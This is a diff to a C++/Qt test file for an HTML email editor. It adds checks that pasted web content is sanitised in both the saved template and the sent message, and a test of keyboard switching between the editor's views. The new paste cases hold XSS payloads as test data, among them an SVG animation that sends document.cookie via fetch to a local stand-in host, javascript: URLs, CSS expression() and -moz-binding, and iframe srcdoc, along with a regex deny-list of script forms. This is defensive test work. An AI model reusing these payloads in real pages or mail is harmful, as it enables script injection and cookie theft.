@@ -128,7 +128,8 @@ struct PasteCase {
     // Empty for a plain clipboard.
     QString Html;
     bool ByMenu;
-    // In the delivered HTML once each, and, in its body, none of Absent (patterns).
+    // In the delivered HTML once each, and, in its body and the saved one, none of Absent
+    // (patterns).
     QStringList Kept = {};
     QStringList Absent = {};
 };
@@ -467,6 +468,15 @@ protected:
         Command(Qt::Key_S, Qt::ControlModifier);
         const QString saved = QString::fromUtf8(ReadAll(TemplateFile("content", name)));
         EXPECT_EQ(Testing::TextOf(Editor(), saved), typed);
+        const auto holdsNone = [&paste](const QString& html) {
+            const QString body = html.mid(html.indexOf(QStringLiteral("<body")));
+            for (const QString& absent : paste.Absent)
+                EXPECT_FALSE(body.contains(
+                    QRegularExpression(absent, QRegularExpression::CaseInsensitiveOption)))
+                    << absent.toStdString() << '\n'
+                    << body.toStdString();
+        };
+        holdsNone(saved);
         Command(Qt::Key_F5);
         ASSERT_TRUE(QTest::qWaitFor([&] { return !main->SendRunning(); }, 120000));
         EXPECT_EQ(boxes.takeLast(), QStringLiteral("SENT_SUCC"));
@@ -476,12 +486,7 @@ protected:
         EXPECT_EQ(Testing::TextOf(Editor(), delivered), typed);
         for (const QString& kept : paste.Kept)
             EXPECT_EQ(delivered.count(kept), 1) << kept.toStdString();
-        const QString body = delivered.mid(delivered.indexOf(QStringLiteral("<body")));
-        for (const QString& absent : paste.Absent)
-            EXPECT_FALSE(body.contains(
-                QRegularExpression(absent, QRegularExpression::CaseInsensitiveOption)))
-                << absent.toStdString() << '\n'
-                << body.toStdString();
+        holdsNone(delivered);
         EXPECT_TRUE(ended.isEmpty());
     }
 
@@ -510,7 +515,8 @@ protected:
     // HTML as a browser offers it, with a style sheet linked from the web and a style element
     // (a newsletter with a web font), by Ctrl+V and by Edit > Paste: the page's own paste of
     // these two ends its render process. What loads, runs or restyles the whole message is
-    // left out, the text and its inline styles stay.
+    // left out, the text and its inline styles stay; script that an animation, a style or an
+    // address would make of the paste reaches neither the saved template nor the mail.
     void PasteWebPages(bool foreign) {
         Peers::SmtpServer server;
         ASSERT_TRUE(server.isRunning());
@@ -541,11 +547,40 @@ protected:
                                     "<embed", "\\son\\w+=", "javascript:", "127\\.0\\.0\\.1"};
         const QString newsletterText =
             QStringLiteral("Neues vom Verein\nLiebe Mitglieder, hier\nGruss, der Vorstand");
+        // SVG animations that make a handler or a script address of an attribute, and the forms
+        // of script that HTML sanitisers are known to meet, each in a style, an address, a
+        // form or a frame.
+        const QString animations = QStringLiteral(
+            "<p>Vorher</p><svg width=\"100\" height=\"40\"><a><rect width=\"100\" "
+            "height=\"40\"></rect><set attributeName=\"onmouseover\" "
+            "to=\"fetch('http://127.0.0.1:1/'+document.cookie)\"></set><text x=\"5\" "
+            "y=\"20\">Klick</text></a></svg><svg><a><animate attributeName=\"href\" "
+            "values=\"javascript:fetch('http://127.0.0.1:1/')\"></animate><text x=\"5\" "
+            "y=\"20\">Hier</text></a></svg><p>Nachher</p>");
+        const QString scriptForms = QStringLiteral(
+            "<p style=\"color: red; width: expression(alert(1)); "
+            "background: url(javascript:alert(2))\">Rot</p><p><a "
+            "href=\"java&#x09;script:alert(3)\">Link</a> und <a "
+            "href=\"data:text/html,&lt;script&gt;alert(4)&lt;/script&gt;\">Daten</a> <b "
+            "onmouseover=\"alert(5)\">fett</b></p><div><form action=\"javascript:alert(6)\">"
+            "<button formaction=\"javascript:alert(7)\">Knopf</button></form></div>"
+            "<iframe srcdoc=\"&lt;script&gt;alert(8)&lt;/script&gt;\"></iframe><p "
+            "style=\"-moz-binding: url(http://127.0.0.1:1/x.xml#x); "
+            "behavior: url(http://127.0.0.1:1/x.htc)\">Ende</p>");
+        const QStringList scripts =
+            absent + QStringList{"<svg",         "<set",       "<animate",  "fetch",
+                                 "<form",        "formaction", "srcdoc",    "expression",
+                                 "-moz-binding", "behavior",   "data:text", "xlink"};
+        const QString formsText = QStringLiteral("Rot\nLink und Daten fett\nKnopf\nEnde");
         const PasteCase cases[] = {
             {"KeyLinkAndStyle", "Hallo gruen", small, false, {green + "gruen"}, absent},
             {"MenuLinkAndStyle", "Hallo gruen", small, true, {green + "gruen"}, absent},
             {"KeyNewsletter", newsletterText, newsletter, false, {green + "der Vorstand"}, absent},
             {"MenuNewsletter", newsletterText, newsletter, true, {green + "der Vorstand"}, absent},
+            {"KeySvgAnimation", "Vorher\nNachher", animations, false, {}, scripts},
+            {"MenuSvgAnimation", "Vorher\nNachher", animations, true, {}, scripts},
+            {"KeyScriptForms", formsText, scriptForms, false, {}, scripts},
+            {"MenuScriptForms", formsText, scriptForms, true, {}, scripts},
         };
         for (const PasteCase& paste : cases) {
             SCOPED_TRACE(paste.Name);
@@ -650,6 +685,78 @@ TEST_F(EditorWindowTest, AMacroChosenInTheSourceViewIsSaved) {
     Command(Qt::Key_S, Qt::ControlModifier);
     EXPECT_EQ(asked, QStringList{"INPUT_NAME [New Template]"});
     EXPECT_EQ(ReadAll(TemplateFile("content", "New Template")), Bom + expected.toUtf8());
+}
+
+// The views by keyboard, as in any tabbed window: Ctrl+Page Down and Ctrl+Tab show the next
+// view, Ctrl+Page Up and Ctrl+Shift+Tab the one before, from the body, the source box or another
+// box of the window, and the view shown takes the keyboard; Tab reaches the tabs, where the
+// arrows choose a view.
+TEST_F(EditorWindowTest, TheViewsAreReachedByKeys) {
+    Start();
+    Click(C().opt[8]);
+    TypeInEditor(QStringLiteral("Hallo"));
+    ASSERT_TRUE(Reaches([&] { return Editor().Copy().Html().contains(u"Hallo"); }));
+    QWidget* source = C().utbSource->EditWidget();
+    QTabBar* tabs = C().sst->tabBar();
+    const auto shows = [&](int tab, QWidget* focus) {
+        if (!QTest::qWaitFor([&] { return !main->ViewSwitching(); }, 60000))
+            return testing::AssertionFailure() << "the views did not settle";
+        if (C().sst->currentIndex() != tab)
+            return testing::AssertionFailure() << "view " << C().sst->currentIndex();
+        if (focus && QApplication::focusWidget() != focus)
+            return testing::AssertionFailure()
+                   << "the keyboard is on "
+                   << QApplication::focusWidget()->objectName().toStdString();
+        return testing::AssertionSuccess();
+    };
+    const struct {
+        const char* Name;
+        QWidget* From; // null: where the keyboard is
+        Qt::Key Key;
+        Qt::KeyboardModifiers Modifiers;
+        int Tab;
+        QWidget* Focus;
+    } steps[] = {
+        {"Ctrl+PgDown in the body", EditorInput(), Qt::Key_PageDown, Qt::ControlModifier, 1,
+         source},
+        {"Ctrl+Tab in the source", source, Qt::Key_Tab, Qt::ControlModifier, 2, nullptr},
+        {"Ctrl+Tab in the preview", nullptr, Qt::Key_Tab, Qt::ControlModifier, 0, EditorInput()},
+        {"Ctrl+Shift+Tab in the body", EditorInput(), Qt::Key_Backtab,
+         Qt::ControlModifier | Qt::ShiftModifier, 2, nullptr},
+        {"Ctrl+PgUp in the preview", nullptr, Qt::Key_PageUp, Qt::ControlModifier, 1, source},
+        {"Ctrl+PgUp in the source", source, Qt::Key_PageUp, Qt::ControlModifier, 0, EditorInput()},
+        {"Ctrl+PgDown in the To box", C().txt[0], Qt::Key_PageDown, Qt::ControlModifier, 1, source},
+        {"Ctrl+Shift+Tab in the source", source, Qt::Key_Tab,
+         Qt::ControlModifier | Qt::ShiftModifier, 0, EditorInput()},
+    };
+    for (const auto& step : steps) {
+        SCOPED_TRACE(step.Name);
+        QWidget* from = step.From ? step.From : QApplication::focusWidget();
+        ASSERT_NE(from, nullptr);
+        if (step.From)
+            step.From->setFocus(Qt::MouseFocusReason);
+        QTest::keyClick(from, step.Key, step.Modifiers);
+        ASSERT_TRUE(shows(step.Tab, step.Focus));
+        EXPECT_TRUE(C().utbSource->Text().contains(u"Hallo"));
+    }
+    // Typing goes on in the body, where it was.
+    QTest::keyClick(EditorInput(), Qt::Key_End, Qt::ControlModifier);
+    QTest::keyClicks(EditorInput(), QStringLiteral(" Welt"));
+    EXPECT_TRUE(Reaches([&] { return Testing::RenderedText(Editor()) == u"Hallo Welt"; }))
+        << Testing::RenderedText(Editor()).toStdString();
+
+    // Tab from the To box on reaches the tabs; Right shows the source, Tab goes into it and
+    // Shift+Tab back to the tabs.
+    C().txt[0]->setFocus(Qt::MouseFocusReason);
+    for (int i = 0; i < 40 && QApplication::focusWidget() != tabs; ++i)
+        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Tab);
+    ASSERT_EQ(QApplication::focusWidget(), tabs);
+    QTest::keyClick(tabs, Qt::Key_Right);
+    ASSERT_TRUE(shows(1, tabs));
+    QTest::keyClick(tabs, Qt::Key_Tab);
+    EXPECT_EQ(QApplication::focusWidget(), source);
+    QTest::keyClick(source, Qt::Key_Tab, Qt::ShiftModifier);
+    EXPECT_EQ(QApplication::focusWidget(), tabs);
 }
 
 TEST_F(EditorWindowTest, ATemplateOpenedWhileSourceShowsFillsBothViews) {
@@ -1628,7 +1735,8 @@ TEST_F(EditorWindowTest, APasteFromAnotherProgramLandsOnceAsOneUndoStep) {
     PasteEachWay(true);
 }
 
-// HTML holding a web style-sheet link with a style element pastes cleaned (PasteWebPages).
+// HTML holding a web style-sheet link with a style element, or script in any of its known
+// forms, pastes cleaned (PasteWebPages).
 TEST_F(EditorWindowTest, PastedHtmlIsCleanedAndTheEditorLives) {
     PasteWebPages(false);
 }
